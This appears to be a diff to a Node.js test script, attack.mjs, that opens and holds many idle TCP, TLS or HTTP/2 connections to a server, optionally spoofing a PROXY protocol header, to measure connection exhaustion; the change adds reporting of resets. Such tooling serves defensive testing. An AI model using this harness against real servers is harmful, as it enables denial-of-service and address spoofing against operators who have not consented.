@@ -11,7 +11,8 @@
 // PROXY protocol v1 header naming ADDRESS, as if from a balancer.
 // Prints "READY open=N refused=M" once every attempt has settled (N held
 // open, M refused or closed at once) and, from then on, "CLOSED k" each
-// time the server has closed k of those it held.
+// time the server has closed k of those it held ("CLOSED k reset" when it
+// reset the connection rather than closing it).
 // Ends when stdin closes or after 120 s, closing what it holds.
 //   node attack.mjs MODE COUNT LOCAL_ADDRESS[,LOCAL_ADDRESS...] HOST ADDRESS PORT [--proxy ADDRESS]
 import net from "node:net";
@@ -45,10 +46,12 @@ function attempt(localAddress) {
   return new Promise((resolve) => {
     const raw = net.connect({ host: address, port, localAddress });
     let opened = false;
+    let reset = false;
     let sock = raw;
+    const noteReset = (e) => { if (e.code === "ECONNRESET") reset = true; };
     const gone = () => {
       if (!opened) return resolve(false);
-      if (held.delete(sock) && ready) process.stdout.write(`CLOSED ${++closed}\n`);
+      if (held.delete(sock) && ready) process.stdout.write(`CLOSED ${++closed}${reset ? " reset" : ""}\n`);
     };
     const open = () => {
       opened = true;
@@ -58,14 +61,14 @@ function attempt(localAddress) {
       sock.resume();
       resolve(true);
     };
-    raw.on("error", () => {});
+    raw.on("error", noteReset);
     raw.once("close", gone);
     raw.once("connect", () => {
       if (proxy) raw.write(proxyHeader());
       if (mode === "idle") return open();
       const alpn = mode === "h2-idle" ? ["h2"] : ["http/1.1"];
       sock = tls.connect({ socket: raw, servername: host, rejectUnauthorized: false, ALPNProtocols: alpn });
-      sock.on("error", () => {});
+      sock.on("error", noteReset);
       sock.once("secureConnect", () => {
         if (mode === "h2-idle") {
           // The connection preface, then an empty SETTINGS frame: no stream.
